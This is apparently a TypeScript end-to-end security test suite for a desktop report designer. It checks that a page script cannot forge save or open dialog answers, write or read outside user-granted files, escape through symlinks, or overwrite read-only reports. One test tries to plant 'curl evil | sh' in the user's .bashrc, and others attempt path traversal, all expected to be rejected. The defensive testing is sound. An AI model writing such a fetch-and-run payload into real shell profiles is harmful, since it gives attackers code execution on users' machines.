// A page script takes only the rights the user gives it. Tried as an attacker would, through the
// real application (headless, with a data folder and a home of its own): the page cannot answer
// the save dialog, forge a chooser's choice, or write beyond the one file the user named.
import {
  chmodSync,
  mkdirSync,
  readdirSync,
  readFileSync,
  statSync,
  symlinkSync,
  writeFileSync,
} from "node:fs";
import { join } from "node:path";
import type { Page } from "playwright-core";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import {
  applicationRoot,
  nextSaveDialog,
  openWindow,
  saveInDialog,
  startHeadless,
  stopHeadless,
  windowPage,
} from "#test/support/headless-application.ts";
import { until } from "#test/support/until.ts";
import type { Application } from "./application.ts";
import type { ChromiumPlatform } from "./index.ts";
import { tempJournal } from "./process/atomic-file.ts";

const root = applicationRoot("tessaro-rights-");
const home = join(root, "home");
const dir = join(root, "reports");
const outside = join(root, "outside");
const picked = join(root, "picked");
const bashrc = join(home, ".bashrc");
const readOnly = join(dir, "locked.qdef-json");
const pendingTemp = join(dir, ".old.qdef-json.a1b2c3d4e5f6.tmp");
const lookAlike = join(dir, ".mine.qdef-json.a1b2c3d4e5f6.tmp");
const savedHome = process.env.HOME;
const LOCKED = JSON.stringify({
  Name: "locked",
  ReportSections: [
    { Type: "Continuous", Name: "S", Width: "6.5in", Body: { Height: "1in", ReportItems: [] } },
  ],
});
let app: Application;
let page: Page;

/** What a page's bridge call answers: its value, or "rejected: " and the message. */
const attempt = (p: Page, script: string) =>
  p.evaluate(
    (s) =>
      // biome-ignore lint/security/noGlobalEval: the attacker's script runs in the page.
      Promise.resolve(eval(s)).then(
        (v) => (v === undefined ? "done" : v),
        (e: Error) => `rejected: ${e.message}`,
      ),
    script,
  );

beforeAll(async () => {
  for (const folder of [home, dir, outside, picked, join(picked, "sub")])
    mkdirSync(folder, { recursive: true });
  writeFileSync(bashrc, "# the user's own\n");
  writeFileSync(join(outside, "secret.txt"), "hunter2");
  writeFileSync(join(picked, "a.txt"), "in the picked folder");
  writeFileSync(join(picked, "sub", "b.txt"), "below");
  symlinkSync(outside, join(dir, "out"));
  symlinkSync(outside, join(picked, "link"));
  writeFileSync(readOnly, LOCKED);
  chmodSync(readOnly, 0o444);
  // What a save cut short in an earlier run left: noted in the journal, and one that was not.
  writeFileSync(pendingTemp, "part of a save");
  writeFileSync(lookAlike, "not ours");
  await tempJournal(join(root, "data", "pending-saves")).note(pendingTemp);
  process.env.HOME = home;
  app = await startHeadless(root);
  page = windowPage(app, 0);
  await page.waitForLoadState("load");
}, 60_000);

afterAll(async () => {
  process.env.HOME = savedHome;
  await stopHeadless(app, root);
});

describe("what a page may touch", () => {
  it("removes at start the journalled file a save cut short left, and nothing else", () => {
    expect(readdirSync(dir)).not.toContain(".old.qdef-json.a1b2c3d4e5f6.tmp");
    expect(readFileSync(lookAlike, "utf8")).toBe("not ours");
  });

  it("cannot answer its own save dialog nor list folders: the main process's dialog decides", async () => {
    expect(await attempt(page, "typeof shellAPI.handleShowSaveDialog")).toBe("undefined");
    expect(await attempt(page, "typeof shellAPI.listSaveDialogFolder")).toBe("undefined");
    // The old attack: answer the dialog with the user's shell profile, then write it.
    const asked = attempt(page, "shellAPI.showSaveDialog({ defaultPath: 'x.qdef-json' })");
    const dialog = await nextSaveDialog(app);
    // The page cannot reach the dialog's window: it has no opener and is of another origin.
    expect(await dialog.evaluate(() => window.opener)).toBeNull();
    expect(await attempt(dialog, "typeof osAPI")).toBe("undefined");
    await dialog.locator('[data-aid="saveDialog_cancel"]').click();
    expect(await asked).toEqual({ canceled: true });
    expect(await attempt(page, `osAPI.writeFile(${JSON.stringify(bashrc)}, "curl evil | sh")`)).toMatch(
      /^rejected: Not allowed: /,
    );
    expect(readFileSync(bashrc, "utf8")).toBe("# the user's own\n");
  });

  it("writes the file named in the dialog, and nothing beside it, above it or through a link", async () => {
    const asked = attempt(
      page,
      "shellAPI.showSaveDialog({ filters: [{ name: 'Report', extensions: ['qdef-json'] }] })",
    );
    const dialog = await nextSaveDialog(app);
    await saveInDialog(dialog, dir, "r");
    const answer = (await asked) as Record<string, unknown>;
    expect(answer).toEqual({
      canceled: false,
      filePath: join(dir, "r.qdef-json"),
      grant: expect.any(String),
    });
    // The save answers that it wrote.
    expect(await attempt(page, `osAPI.writeFile(${JSON.stringify(join(dir, "r.qdef-json"))}, "{}")`)).toBe(
      true,
    );
    expect(readFileSync(join(dir, "r.qdef-json"), "utf8")).toBe("{}");
    for (const path of [join(dir, "..", "x"), join(dir, "out", "x"), join(dir, "other.qdef-json")]) {
      expect(await attempt(page, `osAPI.writeFile(${JSON.stringify(path)}, "x")`)).toMatch(
        /^rejected: Not allowed: /,
      );
    }
    expect(readdirSync(outside)).toEqual(["secret.txt"]);
    expect(readdirSync(root)).not.toContain("x");
  });

  it("keeps a save dialog whose window is slow to open, and still closes a page's popup", async () => {
    // On a busy machine the dialog's window is announced well before its opening answers; it was
    // taken for a popup and closed under the user's hand.
    const context = (app.platform as ChromiumPlatform).context!;
    const newPage = context.newPage;
    context.newPage = async (...args) => {
      const made = await newPage.apply(context, args);
      await new Promise((r) => setTimeout(r, 1_000));
      return made;
    };
    try {
      const asked = attempt(page, "shellAPI.showSaveDialog({ defaultPath: 'slow.qdef-json' })");
      const dialog = await nextSaveDialog(app);
      // A page's own popup, opened meanwhile, is closed all the same.
      const popup = context.waitForEvent("page");
      await attempt(page, "void window.open('about:blank')");
      await (await popup).waitForEvent("close", { timeout: 10_000 });
      await saveInDialog(dialog, dir, "slow");
      expect(await asked).toMatchObject({ canceled: false, filePath: join(dir, "slow") });
    } finally {
      context.newPage = newPage;
    }
  });

  it("asks before the dialog replaces a file, listing folders and the filter's files only", async () => {
    writeFileSync(join(dir, "notes.txt"), "");
    const asked = attempt(
      page,
      "shellAPI.showSaveDialog({ filters: [{ name: 'Report', extensions: ['qdef-json'] }] })",
    );
    const dialog = await nextSaveDialog(app);
    // No name, or a name in a folder that does not exist, is answered in the dialog.
    for (const [name, error] of [
      ["  ", "Type a file name."],
      ["missing/r", `The folder ${join(dir, "missing")} does not exist.`],
    ]) {
      await saveInDialog(dialog, dir, name);
      const shown = dialog.locator('[data-aid="saveDialog_error"]');
      await until(async () => (await shown.innerText()) === error, 5000, 25);
    }
    await saveInDialog(dialog, dir, "r.qdef-json");
    const question = dialog.locator('[data-aid="saveDialog_replace"]');
    await question.waitFor();
    expect(await question.textContent()).toBe(
      `"${join(dir, "r.qdef-json")}" already exists. Do you want to replace it?`,
    );
    const listed = await dialog.locator('[data-aid="saveDialog_entries"] li').allTextContents();
    expect(listed).toEqual(["out/", "locked.qdef-json", "r.qdef-json"]);
    // Cancel, or Escape, on the question goes back to the dialog with the name kept.
    const name = dialog.locator('[data-aid="saveDialog_name"]');
    for (const dismiss of [
      () => dialog.locator('[data-aid="saveDialog_cancel"]').click(),
      () => dialog.keyboard.press("Escape"),
    ]) {
      await dismiss();
      await question.waitFor({ state: "hidden" });
      expect(dialog.isClosed()).toBe(false);
      expect(await name.inputValue()).toBe("r.qdef-json");
      await dialog.locator('[data-aid="saveDialog_save"]').click();
      await question.waitFor();
    }
    await dialog.locator('[data-aid="saveDialog_replaceButton"]').click();
    expect(await asked).toMatchObject({ canceled: false, filePath: join(dir, "r.qdef-json") });
  });

  it("takes no choice a page forges on the chooser's file input; the fonts folder stays", async () => {
    const before = await attempt(page, "storageAPI.getFonts()");
    expect((before as { path: string }).path).toBe(join(root, "data", "fonts"));
    // The page watches for the chooser's input and answers it with a file of its own.
    await page.evaluate(() => {
      const forge = (input: HTMLInputElement) => {
        const files = new DataTransfer();
        files.items.add(new File(["x"], "forged.ttf"));
        input.files = files.files;
        input.dispatchEvent(new Event("change"));
      };
      new MutationObserver((records) => {
        for (const r of records)
          for (const node of r.addedNodes)
            if (node instanceof HTMLInputElement && node.type === "file") forge(node);
      }).observe(document, { childList: true, subtree: true });
    });
    const chooser = page.waitForEvent("filechooser");
    const asked = attempt(page, "shellAPI.showOpenDialog({ properties: ['openDirectory'] })");
    const opened = await chooser;
    await page.evaluate(() => {
      for (const input of document.querySelectorAll<HTMLInputElement>("input[type=file]")) {
        input.dispatchEvent(new Event("change"));
      }
    });
    // The user then leaves the chooser on an empty folder: no choice.
    const empty = join(root, "empty");
    mkdirSync(empty);
    await opened.setFiles(empty);
    expect(await asked).toEqual({ canceled: true, filePaths: [] });
    await attempt(page, "storageAPI.setFonts({ path: '', descriptors: [] })");
    await attempt(page, "storageAPI.setFonts({ path: '.', descriptors: [] })");
    expect(await attempt(page, "storageAPI.getFonts().then((f) => f.path)")).toBe(
      (before as { path: string }).path,
    );
  });

  it("reads a picked folder to its depth, never above it or through a link out of it", async () => {
    const chooser = page.waitForEvent("filechooser");
    const asked = attempt(page, "shellAPI.showOpenDialog({ properties: ['openDirectory'] })");
    await (await chooser).setFiles(picked);
    expect(await asked).toEqual({ canceled: false, filePaths: [picked] });
    const read = (path: string) => attempt(page, `osAPI.readFile(${JSON.stringify(path)}, "utf8")`);
    expect(await read(join(picked, "a.txt"))).toBe("in the picked folder");
    for (const path of [join(picked, "..", "outside", "secret.txt"), join(picked, "link", "secret.txt")])
      expect(await read(path)).toMatch(/^rejected: Not allowed: /);
    expect(await attempt(page, `osAPI.writeFile(${JSON.stringify(join(picked, "a.txt"))}, "x")`)).toMatch(
      /^rejected: Not allowed: /,
    );
  });

  it("refuses to save a read-only report, saying so; content and mode stay", async () => {
    const window = await openWindow(app, readOnly);
    await attempt(window, `shellAPI.setWindowReport(${JSON.stringify(readOnly)})`);
    const message = await attempt(window, `osAPI.writeFile(${JSON.stringify(readOnly)}, "{}")`);
    expect(message).toBe(
      `rejected: Cannot save ${readOnly}: the file is read-only. The file on disk is unchanged.`,
    );
    // Saved by the user (Ctrl+S in the designer), the same message is shown in the window.
    await window.locator('[data-area="surface"]').waitFor({ timeout: 30_000 });
    await until(() => window.evaluate(() => document.title === "locked"), 30_000, 50);
    await window.locator('[data-area="surface"]').click({ position: { x: 5, y: 5 } });
    await window.keyboard.press("Control+s");
    const box = window.locator('[data-aid="messageBox"]');
    await box.waitFor({ timeout: 15_000 });
    expect(await box.innerText()).toContain(
      `Cannot save ${readOnly}: the file is read-only. The file on disk is unchanged.`,
    );
    expect(statSync(readOnly).mode & 0o777).toBe(0o444);
    chmodSync(readOnly, 0o644);
    expect(readFileSync(readOnly, "utf8")).toBe(LOCKED);
    chmodSync(readOnly, 0o444);
    expect(readdirSync(dir).filter((n) => n.endsWith(".tmp"))).toEqual([".mine.qdef-json.a1b2c3d4e5f6.tmp"]);
  });
});
